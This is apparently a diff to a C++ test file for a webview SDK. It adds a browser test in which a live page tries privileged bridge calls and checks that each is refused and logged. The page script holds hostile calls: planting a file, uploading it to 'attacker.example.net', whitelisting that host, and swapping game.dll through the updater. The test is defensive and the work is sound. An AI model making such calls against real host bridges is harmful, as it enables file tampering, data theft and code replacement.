@@ -5,9 +5,12 @@
 #include <httplib.h>
 #include <unistd.h>
 
+#include <condition_variable>
 #include <cstdio>
 #include <cstdlib>
+#include <deque>
 #include <filesystem>
+#include <functional>
 #include <map>
 #include <mutex>
 #include <optional>
@@ -16,11 +19,17 @@
 #include <vector>
 
 #include "gtest/gtest.h"
+#include "sandbox/host/disk.h"
+#include "sandbox/host/file_service.h"
+#include "tests/webview/web_fixture.h"
 #include "vuvodez/core/json.h"
 #include "vuvodez/core/settings.h"
 #include "vuvodez/core/text.h"
 #include "vuvodez/core/value.h"
+#include "vuvodez/runtime/log.h"
 #include "vuvodez/webview/live_script.h"
+#include "vuvodez/webview/web.h"
+#include "vuvodez/webview/web_config.h"
 
 namespace vuvodez::test {
 namespace {
@@ -164,6 +173,16 @@ class LivePage {
       for (const auto& [key, value] : request.params) beacon[key] = value;
       response.set_content("", "image/gif");
     });
+    // The host's web view hands a page's message to the library and gives the page the answers under its id;
+    // the library lives on the test's thread, so the message waits there for its turn.
+    server_.Post("/notify", [this](const httplib::Request& request, httplib::Response& response) {
+      std::unique_lock lock(mutex_);
+      notes_.push_back({request.body});
+      Note& note = notes_.back();
+      turn_.notify_all();
+      turn_.wait(lock, [&] { return note.answers.has_value(); });
+      response.set_content(*note.answers, "application/json");
+    });
     port_ = server_.bind_to_any_port("127.0.0.1");
     thread_ = std::thread([this] { server_.listen_after_bind(); });
     while (!server_.is_running()) std::this_thread::yield();
@@ -190,8 +209,9 @@ class LivePage {
   std::string origin() const { return concat("http://127.0.0.1:", port_); }
   std::string url() const { return concat(origin(), "/live"); }
 
-  // What the page wrote into itself, after Chromium has run it.
-  Value open(const std::string& browser) {
+  // What the page wrote into itself, after Chromium has run it. Each message that the page posts to the host
+  // is answered on this thread by `host`, with the JSON list of the answers that the page then receives.
+  Value open(const std::string& browser, const std::function<std::string(const std::string&)>& host = {}) {
     char folder[] = "/tmp/vuvodez-chromium-XXXXXX";
     if (::mkdtemp(folder) == nullptr) return {};
     std::string address = url();
@@ -210,11 +230,32 @@ class LivePage {
                folder, ::geteuid() == 0 ? " --no-sandbox" : "", " --virtual-time-budget=3000 --dump-dom ",
                address, " 2>/dev/null");
     std::string dom;
-    if (FILE* output = ::popen(command.c_str(), "r")) {
-      char block[4096];
-      for (size_t read = 0; (read = std::fread(block, 1, sizeof block, output)) > 0;) dom.append(block, read);
-      ::pclose(output);
+    bool is_done = false;
+    std::thread run([&] {
+      std::string printed;
+      if (FILE* output = ::popen(command.c_str(), "r")) {
+        char block[4096];
+        for (size_t read = 0; (read = std::fread(block, 1, sizeof block, output)) > 0;)
+          printed.append(block, read);
+        ::pclose(output);
+      }
+      const std::lock_guard lock(mutex_);
+      dom = std::move(printed);
+      is_done = true;
+      turn_.notify_all();
+    });
+    for (std::unique_lock lock(mutex_);;) {
+      turn_.wait(lock, [&] { return is_done || next_note() != nullptr; });
+      Note* note = next_note();
+      if (note == nullptr) break;
+      const std::string body = note->body;
+      lock.unlock();
+      std::string answers = host ? host(body) : "[]";
+      lock.lock();
+      note->answers = std::move(answers);
+      turn_.notify_all();
     }
+    run.join();
     std::error_code ignored;
     fs::remove_all(folder, ignored);
     const size_t begin = dom.find("<pre id=\"seen\">");
@@ -235,6 +276,17 @@ class LivePage {
   }
 
  private:
+  struct Note {
+    std::string body;
+    std::optional<std::string> answers;
+  };
+  Note* next_note() {
+    for (Note& note : notes_) {
+      if (!note.answers) return &note;
+    }
+    return nullptr;
+  }
+
   bool from_file_;
   std::string page_;
   std::string script_;
@@ -242,6 +294,8 @@ class LivePage {
   int port_ = 0;
   std::thread thread_;
   std::mutex mutex_;
+  std::condition_variable turn_;
+  std::deque<Note> notes_;
   std::vector<std::map<std::string, std::string>> beacons_;
 };
 
@@ -378,6 +432,74 @@ TEST_F(LiveScriptBrowserTest, TheStyleRulesWaitForTheHead) {
   EXPECT_EQ(json::encode(seen["clutter"]).value_or(""), R"(["none","none","none","none"])");
   EXPECT_EQ(seen["viewport"], "width=device-width, initial-scale=1");
   EXPECT_TRUE(page.beacons("error").empty());
+}
+
+// The live page calls the SDK as any listed page can: what the page table leaves out is refused, and the
+// page hears why; what it lists still answers.
+constexpr std::string_view kCallingPage = R"js(
+  var posted = 0;
+  function callSdk(module, func, params, isSync) {
+    var request = new XMLHttpRequest();
+    request.open('POST', '/notify', false);
+    request.send(JSON.stringify({name: 'notifyLua', id: 'page_' + (++posted), args: {chl: 'lua_call',
+        syncCall: isSync, params: {module: module, func: func, params: params}}}));
+    return JSON.parse(request.responseText);
+  }
+  at(300, function () {
+    seen.calls = [
+      callSdk('stdfile', 'write_file', ['{planted}', 'page bytes'], true),
+      callSdk('vuvodez_vesk.stdfile', 'write_file', ['{planted}', 'page bytes'], true),
+      callSdk('vuvodez_oss', 'upload_file', ['path', '{planted}', 'attacker.example.net'], false),
+      callSdk('vuvodez_web_config', 'add_injection_host', ['attacker.example.net'], false),
+      callSdk('vuvodez_config', 'set_service_backup', [], true),
+      callSdk('windows_launcher.updater', 'update', [{'game.dll': '{planted}'}], false),
+      callSdk('vuvodez_js_bridge_adapter', 'input2', [{module: 'stdfile', 'function': 'write_file',
+          params: ['{planted}', 'page bytes']}], false),
+      callSdk('overseas.user', 'user_info', [], false)
+    ];
+  });
+)js";
+
+class PageCallBrowserTest : public WebTest {
+ protected:
+  void SetUp() override {
+    browser_ = chromium();
+    if (!browser_) GTEST_SKIP() << "no chromium on PATH; ./run test installs it";
+    WebTest::SetUp();
+    use<Log>().open_log(true);
+  }
+
+  std::optional<std::string> browser_;
+};
+VUVODEZ_ON_EVERY_OS(PageCallBrowserTest);
+
+TEST_P(PageCallBrowserTest, ALivePageReachesOnlyWhatThePageTableLists) {
+  const std::string planted = concat(host().service<FileService>().files_dir(), "/planted.txt");
+  use<Web>().open_webview(listed("live"));
+  WebPage& shown = web_view().page();
+  LivePage page(replace_all(kCallingPage, "{planted}", planted));
+  const Value seen = page.open(*browser_, [&](const std::string& body) {
+    const Value message = json::decode(body);
+    EXPECT_EQ(message["name"], "notifyLua");
+    const std::string cbid = message["id"].text();
+    shown.post(message["args"], cbid);
+    settle();
+    return json::encode(Page::Answers(shown, cbid).all()).value_or("[]");
+  });
+  ASSERT_TRUE(seen.is_table()) << "the page did not finish";
+
+  const std::string refusal =
+      R"([{"body":{"err_code":403,"err_msg":"not callable from a page","ext_info":{}},"succ":false,"ver":"v2"}])";
+  const Value calls = seen["calls"];
+  ASSERT_EQ(calls.size(), 8u) << show(seen);
+  for (int call = 0; call < 7; ++call) EXPECT_EQ(show(calls.at(call)), refusal) << call;
+  EXPECT_EQ(calls.at(7).at(0)["body"]["err_msg"], "没登录");
+  EXPECT_FALSE(disk::exists(planted));
+  EXPECT_FALSE(contains_text(show(use<WebConfig>().white_hosts()), "attacker"));
+  EXPECT_EQ(logged("a page may not call stdfile.write_file; refused"), 1);
+  EXPECT_EQ(logged("a page may not call windows_launcher.updater.update; refused"), 1);
+  // The live script ran in the same page.
+  EXPECT_EQ(json::encode(seen["clutter"]).value_or(""), R"(["none","none","none","none"])");
 }
 
 }  // namespace
